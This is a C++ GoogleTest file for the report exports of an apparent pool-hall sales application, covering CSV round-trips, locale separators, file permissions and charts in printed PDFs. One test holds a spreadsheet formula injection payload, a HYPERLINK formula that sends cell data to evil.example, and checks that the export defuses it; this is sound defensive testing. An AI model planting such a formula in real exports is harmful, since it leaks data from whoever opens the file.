// A report leaves the program as CSV that a CSV reader reads back to the same figures, and
// as a printed document that holds its charts as pictures.
#include <algorithm>

#include <gtest/gtest.h>

#include <QFile>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>

#include "reports/csvfile.h"
#include "data/hallformat.h"
#include "reports/reportprint.h"
#include "reports/reportrun.h"
#include "tests/reports/historyfixture.h"
#include "tests/support/csvparser.h"
#include "tests/support/filemode.h"
#include "tests/support/salefixtures.h"
#include "tests/support/testdb.h"
#include "ui/qtreportprinter.h"
#include "ui/recordingprinter.h"

namespace {

Currency cents(qint64 c)
{
    return Currency::fromCents(c);
}

// A day with an item whose description needs quoting, one in UTF-8, and table time.
class ReportOutput : public ::testing::Test
{
protected:
    // The sale holds 525 + 290 + 1,234,567 cents in lines and 1 cent of tax, 1,235,383 cents in
    // all, a figure the print test looks for again in the PDF's text. The large table time price
    // is there so that money needs a thousands separator in print and must do without one in CSV.
    void SetUp() override
    {
        Database& db = t.db();
        fixturePoolTable(db, 1);
        fixtureItem(db, QStringLiteral("S1"), QStringLiteral("Chips, \"Sea Salt\""), cents(175));
        fixtureItem(db, QStringLiteral("K1"), QStringLiteral("Café\nau lait"), cents(290));
        FixtureSale s;
        s.at = QStringLiteral("2026-12-22 19:30:00");
        // A line's price covers its whole quantity: three bags of chips at 175 cents make 525.
        s.lines << FixtureLine{QStringLiteral("S1"), 3, cents(525)}
                << FixtureLine{QStringLiteral("K1"), 1, cents(290)}
                << FixtureLine{QStringLiteral("Table 1 Table Time"), 1, cents(1234567), true};
        s.table = 1;
        // The charge step must agree with the table time line above it: 17:00 to 19:00 is 7200
        // seconds, and the amount is the same 1,234,567 cents.
        s.steps << FixtureStep{1, QStringLiteral("2026-12-22 17:00:00"),
                               QStringLiteral("2026-12-22 19:00:00"), 7200, cents(1234567)};
        s.tax = cents(1);
        // Taken last, once the lines and the tax are in place, so that the cash paid matches the
        // finished sale.
        s.cash = s.total();
        writeFixtureSale(db, s);
    }

    // Every report in these tests covers the single day of the fixture sale, with that same day
    // passed as the current date, so nothing depends on when the tests run.
    ReportResult run(ReportKind kind)
    {
        return runReport(t.db(), kind, ReportPeriod::around(ReportPeriod::Kind::Day, day), day);
    }

    TestDatabase t;
    // Must stay the date written out in SetUp, and the one in the expected file name and period
    // line; otherwise the reports cover a day without the sale.
    const QDate day{2026, 12, 22};
};

} // namespace

TEST_F(ReportOutput, CsvReadsBackToTheReportsFigures)
{
    const ScopedUmask desktop;
    QTemporaryDir dir;
    const QString reports = dir.filePath(QStringLiteral("reports"));
    for (const ReportKind kind : {ReportKind::Day, ReportKind::SalesByItem, ReportKind::TableUse,
                                  ReportKind::PeakHours}) {
        const ReportResult result = run(kind);
        SCOPED_TRACE(reportSlug(kind).toStdString());
        const CsvExport out = exportCsv(result, reports);
        ASSERT_TRUE(out.written) << out.error.toStdString();
        EXPECT_EQ(modeOf(out.path), 0600);
        EXPECT_TRUE(out.path.endsWith(reportSlug(kind) + QStringLiteral("-2026-12-22.csv")));
        QFile file(out.path);
        ASSERT_TRUE(file.open(QIODevice::ReadOnly));
        const QByteArray bytes = file.readAll();
        EXPECT_FALSE(bytes.startsWith("\xEF\xBB\xBF")); // no byte-order mark
        const QList<QStringList> records = parseCsv(bytes);
        ASSERT_EQ(records.size(), result.table.rows.size() + 1); // one header row
        EXPECT_EQ(records[0], result.table.headers);
        for (qsizetype r = 0; r < result.table.rows.size(); ++r) {
            const QList<ReportCell>& cells = result.table.rows[r];
            ASSERT_EQ(records[r + 1].size(), cells.size());
            for (qsizetype c = 0; c < cells.size(); ++c) {
                const QString field = records[r + 1][c];
                if (cells[c].kind == ReportCell::Kind::Money) {
                    // Two decimals, no sign or grouping: back to the same cents.
                    EXPECT_TRUE(QRegularExpression(QStringLiteral("^-?\\d+\\.\\d\\d$"))
                                    .match(field)
                                    .hasMatch())
                        << field.toStdString();
                    EXPECT_EQ(qRound64(field.toDouble() * 100), cells[c].money.cents());
                } else if (cells[c].kind == ReportCell::Kind::Text) {
                    EXPECT_EQ(field, cells[c].text);
                }
            }
        }
        // A second export of the same report keeps the first file.
        const CsvExport again = exportCsv(result, reports);
        EXPECT_NE(again.path, out.path);
        EXPECT_TRUE(QFile::exists(out.path));
    }

    // The quoted, the multi-line and the non-ASCII descriptions come back whole.
    const ReportResult items = run(ReportKind::SalesByItem);
    const QList<QStringList> records = parseCsv(csvOf(items.table));
    QStringList names;
    for (const QStringList& rec : records)
        names << rec.value(1);
    EXPECT_TRUE(names.contains(QStringLiteral("Chips, \"Sea Salt\"")));
    EXPECT_TRUE(names.contains(QStringLiteral("Café\nau lait")));
    EXPECT_TRUE(csvOf(items.table).contains("\"Chips, \"\"Sea Salt\"\"\""));
    EXPECT_TRUE(csvOf(items.table).contains("12345.67"));
    EXPECT_EQ(modeOf(reports), 0700);
}

// An item whose code and description are formulas, sold: the spreadsheet that opens the
// export reads both as text; the amounts beside them stay numbers.
TEST_F(ReportOutput, AFormulaTypedIntoAnItemReachesTheSpreadsheetAsText)
{
    Database& db = t.db();
    const QString link = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"Click\")");
    fixtureItem(db, QStringLiteral("=EVIL"), link, cents(100));
    FixtureSale s;
    s.at = QStringLiteral("2026-12-22 20:00:00");
    s.lines << FixtureLine{QStringLiteral("=EVIL"), 2, cents(200)};
    s.cash = s.total();
    writeFixtureSale(db, s);

    const QByteArray bytes = csvOf(run(ReportKind::SalesByItem).table);
    const QList<QStringList> records = parseCsv(bytes);
    const auto evil = std::find_if(records.begin(), records.end(), [](const QStringList& r) {
        return r.value(2).endsWith(QLatin1String("=EVIL"));
    });
    ASSERT_NE(evil, records.end()) << bytes.toStdString();
    EXPECT_EQ(evil->value(1), QLatin1Char('\'') + link);
    EXPECT_EQ(evil->value(2), QStringLiteral("'=EVIL"));
    EXPECT_TRUE(evil->contains(QStringLiteral("2.00"))) << evil->join(u'|').toStdString();
    for (const QStringList& record : records)
        for (const QString& field : record)
            EXPECT_FALSE(field.startsWith(u'=')) << field.toStdString();
}

TEST_F(ReportOutput, CsvOpensRightInTheHallsSpreadsheet)
{
    struct Case
    {
        HallFormat hall;
        QChar separator;
        const char* amount;   // the table time, 12345.67
        const char* hours;    // its two hours
        bool byteOrderMark;
    };
    HallFormat german = HallFormat::fromLocale(QLocale(QLocale::German, QLocale::Germany));
    german.csvByteOrderMark = true;
    const HallFormat french = HallFormat::fromLocale(QLocale(QLocale::French, QLocale::France));
    const Case cases[] = {
        {HallFormat(), u',', "12345.67", "2.00", false},
        {german, u';', "12345,67", "2,00", true},
        {french, u';', "12345,67", "2,00", false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(QString(c.separator).toStdString() + (c.byteOrderMark ? " BOM" : ""));
        const ScopedHallFormat in(c.hall);
        const ReportResult items = run(ReportKind::SalesByItem);
        const QByteArray bytes = csvOf(items.table);
        EXPECT_EQ(bytes.startsWith("\xEF\xBB\xBF"), c.byteOrderMark);
        const QList<QStringList> records = parseCsv(bytes, c.separator);
        ASSERT_FALSE(records.isEmpty());
        EXPECT_EQ(records.front(), items.table.headers);
        QStringList fields;
        for (const QStringList& rec : records) {
            EXPECT_EQ(rec.size(), items.table.headers.size()) << rec.join(u'|').toStdString();
            fields << rec;
        }
        // A description holding the other list separator comes back whole as one field.
        EXPECT_TRUE(fields.contains(QStringLiteral("Chips, \"Sea Salt\"")));
        EXPECT_TRUE(fields.contains(QString::fromLatin1(c.amount)));
        EXPECT_FALSE(fields.join(u'|').contains(QStringLiteral("€")));

        const ReportResult use = run(ReportKind::TableUse);
        QStringList useFields;
        for (const QStringList& rec : parseCsv(csvOf(use.table), c.separator))
            useFields << rec;
        EXPECT_TRUE(useFields.contains(QString::fromLatin1(c.hours)))
            << QString::fromUtf8(csvOf(use.table)).toStdString();
    }
}

TEST_F(ReportOutput, ThePrintedReportHoldsItsCharts)
{
    // The picture count is checked twice, first in the print lines and then in the PDF made from
    // them, so a chart lost by the printer is told apart from one that was never laid out.
    const ReportResult peaks = run(ReportKind::PeakHours);
    const QList<PrintLine> lines = reportPrintLines(peaks.table, peaks.period,
                                                    QStringLiteral("Cue Club"),
                                                    QDateTime(day, QTime(23, 0)),
                                                    reportPictures(peaks));
    int pictures = 0;
    for (const PrintLine& line : lines)
        pictures += line.picture.isNull() ? 0 : 1;
    EXPECT_EQ(pictures, 2); // the bar chart and the weekday x hour grid
    // The heading has a fixed order: the hall's name, the report's title, then the period.
    EXPECT_EQ(lines[0].text, QStringLiteral("Cue Club"));
    EXPECT_EQ(lines[1].text, QStringLiteral("Peak Hours"));
    EXPECT_EQ(lines[2].text, QStringLiteral("Period: 12/22/2026"));

    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("peaks.pdf"));
    QtReportPrinter printer(path);
    QString error;
    ASSERT_TRUE(printer.print(lines, &error)) << error.toStdString();
    // The checks above have already run by now; only the reading of the PDF by outside tools is
    // skipped. pdftotext, used further down, comes in the same package.
    if (QStandardPaths::findExecutable(QStringLiteral("pdfimages")).isEmpty())
        GTEST_SKIP() << "pdfimages (poppler-utils) is not installed";
    QProcess tool;
    tool.start(QStringLiteral("pdfimages"), {QStringLiteral("-list"), path});
    ASSERT_TRUE(tool.waitForFinished(10000));
    // Two header lines, then one line per image in the file.
    const QStringList listed = QString::fromUtf8(tool.readAllStandardOutput())
                                   .split(u'\n', Qt::SkipEmptyParts);
    // Blank lines were dropped in the split, so two pictures give four lines, and 4 - 2 = 2.
    EXPECT_EQ(listed.size() - 2, 2) << listed.join(u'\n').toStdString();

    QProcess text;
    // The final "-" sends the text to standard output, where it is read back without a second
    // file.
    text.start(QStringLiteral("pdftotext"), {QStringLiteral("-layout"), path,
                                             QStringLiteral("-")});
    ASSERT_TRUE(text.waitForFinished(10000));
    const QString words = QString::fromUtf8(text.readAllStandardOutput());
    EXPECT_TRUE(words.contains(QStringLiteral("Peak Hours")));
    // The day's sale with its tax, 1,235,383 cents, printed with sign and grouping, unlike in the
    // CSV.
    EXPECT_TRUE(words.contains(QStringLiteral("$12,353.83"))) << words.toStdString();
}

TEST_F(ReportOutput, TableUsePrintsItsChartAndTheDayReportNone)
{
    RecordingPrinter printer;
    for (const auto& [kind, expected] : {std::pair{ReportKind::TableUse, 1},
                                         std::pair{ReportKind::Day, 0}}) {
        // Both kinds go through the same calls, so the count depends only on what reportPictures
        // gives for that report.
        const ReportResult result = run(kind);
        const QList<PrintLine> lines = reportPrintLines(result.table, result.period, QString(),
                                                        QDateTime(day, QTime(23, 0)),
                                                        reportPictures(result));
        int pictures = 0;
        for (const PrintLine& line : lines)
            pictures += line.picture.isNull() ? 0 : 1;
        EXPECT_EQ(pictures, expected) << reportSlug(kind).toStdString();
    }
}
